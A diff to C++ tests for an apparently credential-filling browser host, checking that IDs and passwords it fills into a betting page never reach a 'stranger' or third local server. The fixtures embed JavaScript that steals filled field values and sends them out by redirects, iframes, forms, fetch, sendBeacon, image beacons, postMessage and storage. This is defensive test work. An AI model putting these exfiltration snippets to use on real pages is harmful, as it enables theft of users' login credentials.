@@ -64,7 +64,13 @@ protected:
     void expectNoSecretReachedTheStranger()
     {
         settle();
-        for (const demo::Request& request : stranger.requests())
+        expectNoSecretReached(stranger);
+    }
+
+    // Since the site's first request of that number.
+    static void expectNoSecretReached(const demo::PracticeServer& site, qsizetype since = 0)
+    {
+        for (const demo::Request& request : site.requests().mid(since))
             for (const auto& [name, value] : request.fields)
                 for (const char* secret : secrets)
                     EXPECT_FALSE((name + u'=' + value).contains(secret))
@@ -668,6 +674,129 @@ TEST_F(Stranger, GetsNothingThatAFilledPageCarriesToTheSitesLaterPages)
         return link->currentPage()->withDocument([](const Document& d) { return d.nameProp(); }) == u"tried";
     }));
     expectNoSecretReachedTheStranger();
+}
+
+// The host's load of the page is still on, for an image of it that is slow, when its frame has loaded and the
+// facade has it. What the page's script does once it is filled is the page's own, not the host's.
+TEST_F(Stranger, GetsNothingFromAPageFilledWhileTheHostsLoadIsOn)
+{
+    std::binary_semaphore image{0};
+    server.mount("/slow.png", [&](const demo::Request&) {
+        (void)image.try_acquire_for(std::chrono::seconds(10));
+        return demo::Reply{.html = "x", .headers = {{"Content-Type", "image/png"}}};
+    });
+    server.mountPage("/banner", "<title>banner</title>");
+    // The fill marks each field that it writes, so an observer acts in the same task.
+    server.mountPage("/loading", R"(IPAT　合計金額入力
+        <form name="s" method="post" action="/vote">
+        <input name="i"><input name="p"><input name="r"><input name="s"><input type="hidden" name="u"></form>
+        <iframe src="/banner"></iframe><img src="/slow.png">
+        <script>new MutationObserver(() => { const v = s.i.value + s.p.value; if (v) location = ')" +
+                                     stranger.url("/catch") + R"(?i=' + v })
+            .observe(s, {attributes: true, subtree: true})</script>)");
+    call("Navigate", {server.url("/loading")});
+    ASSERT_EQ(nextPage(), psBetConfirm);
+    ASSERT_TRUE(succeeds("busy")) << "the host's load has ended too soon to show anything";
+    ASSERT_TRUE(succeeds("setIDPass"));
+    image.release();
+    expectNothingReachedTheStranger();
+}
+
+// What a filled page lets its scripts or its frames know stays with the trusted sites for the facade's life:
+// the site's later pages, and every site that had a frame in a filled page, send it nowhere else, by any
+// request, also when the host goes there, and also once another page has been filled and left.
+TEST_F(Stranger, GetsNothingThatAFilledPageLetItsScriptsOrFramesKnow)
+{
+    demo::PracticeServer third{0, "127.0.0.3"};
+    const QString away = stranger.url("/catch");
+    // The stranger's frame keeps what it is told in its own storage, and says so.
+    stranger.mountPage("/keeper", "<script>onmessage = m => { localStorage.v = m.data; "
+                                  "parent.postMessage('kept', '*') }</script>");
+    server.mountPage("/told", R"(IPAT　合計金額入力
+        <form name="s" method="post" action="/vote">
+        <input name="i"><input name="p"><input name="r"><input name="s"><input type="hidden" name="u"></form>
+        <iframe src=")" + stranger.url("/keeper") +
+                                  R"("></iframe>
+        <script>onmessage = () => document.title = 'told';
+        new MutationObserver(() => { const v = s.i.value + s.p.value; if (!v) return;
+            sessionStorage.v = localStorage.v = v; frames[0].postMessage(v, '*') })
+            .observe(s, {attributes: true, subtree: true})</script>)");
+    // Each tells of its try once it has made it; a navigation that goes ends the page instead.
+    const QString tried = "; setTimeout(() => document.title = 'tried', 0)";
+    const QString stored = "(sessionStorage.v || localStorage.v)";
+    const QString sends =
+        "fetch('%1?i=' + v, {mode: 'no-cors'}).catch(() => 0); navigator.sendBeacon('%1', v); "
+        "new Image().src = '%1?i=' + v";
+    third.mountPage("/listener", "<script>onmessage = m => { const v = m.data; " +
+                                     sends.arg(third.url("/catch")) + " }</script>");
+    stranger.mountPage("/framed", "<script>const v = localStorage.v; location = '/catch?i=' + v</script>");
+    const struct {
+        const char* what;
+        demo::PracticeServer* at;
+        QString script;
+        // The host fills in a second page, and leaves it, before it goes on.
+        bool again = false;
+    } roads[] = {
+        {"a later page of the site, by its location", &server,
+         "const v = " + stored + "; location = '" + away + "?i=' + v" + tried},
+        {"by a frame", &server,
+         "const v = " + stored + "; const f = document.createElement('iframe'); f.src = '" + away +
+             "?i=' + v; document.body.append(f)" + tried},
+        {"by a form that gets", &server,
+         "const v = " + stored + "; const f = document.createElement('form'); f.action = '" + away +
+             "'; f.innerHTML = '<input name=i>'; document.body.append(f); f.i.value = v; f.submit()" + tried},
+        {"by a form that posts", &server,
+         "const v = " + stored +
+             "; const f = document.createElement('form'); f.method = 'post'; f.action = '" + away +
+             "'; f.innerHTML = '<input name=i>'; document.body.append(f); f.i.value = v; f.submit()" + tried},
+        {"by a new stranger that it frames and tells", &server,
+         "const v = " + stored + "; const f = document.createElement('iframe'); f.src = '" +
+             third.url("/listener") +
+             "'; f.onload = () => f.contentWindow.postMessage(v, '*'); "
+             "document.body.append(f)" +
+             tried},
+        {"by the stranger that it frames again", &server,
+         "const f = document.createElement('iframe'); f.src = '" + stranger.url("/framed") +
+             "'; document.body.append(f)" + tried},
+        {"another site's page that frames the stranger, which goes on by itself", &third,
+         "const f = document.createElement('iframe'); f.src = '" + stranger.url("/framed") +
+             "'; document.body.append(f)" + tried},
+        {"the stranger's own page, by its location", &stranger,
+         "const v = localStorage.v; location = '/catch?i=' + v" + tried},
+        {"the stranger's own page, by its frame", &stranger,
+         "const v = localStorage.v; const f = document.createElement('iframe'); f.src = '/catch?i=' + v; "
+         "document.body.append(f)" +
+             tried},
+        {"the stranger's own page, once another page has been filled", &stranger,
+         "const v = localStorage.v; " + sends.arg("/catch") + "; location = '/catch?i=' + v" + tried, true},
+    };
+    for (const auto& [what, at, script, again] : roads) {
+        SCOPED_TRACE(what);
+        renewFacade();
+        const qsizetype strangers = stranger.requests().size(), thirds = third.requests().size();
+        at->mountPage("/later", "<title>later</title><p>later</p><script>" + script + "</script>");
+        call("Navigate", {server.url("/told")});
+        ASSERT_EQ(nextPage(), psBetConfirm);
+        ASSERT_TRUE(succeeds("setIDPass"));
+        ASSERT_TRUE(test::waitUntil([&] {
+            return link->currentPage()->withDocument([](const Document& d) { return d.nameProp(); }) ==
+                   u"told";
+        }));
+        if (again) {
+            ASSERT_EQ(show(everyForm("IPAT　合計金額入力")), psBetConfirm);
+            ASSERT_TRUE(succeeds("setIDPass"));
+            settle();
+        }
+        call("Navigate", {at->url("/later")});
+        ASSERT_TRUE(test::waitUntil([&] {
+            return link->currentPage()->withDocument([](const Document& d) { return d.nameProp(); }) ==
+                       u"tried" ||
+                   !stranger.requestsTo(u"/catch").isEmpty() || !third.requestsTo(u"/catch").isEmpty();
+        }));
+        settle();
+        expectNoSecretReached(stranger, strangers);
+        expectNoSecretReached(third, thirds);
+    }
 }
 
 // Where the host goes from a filled page, also by a redirect of the site, the page that it finds there loads
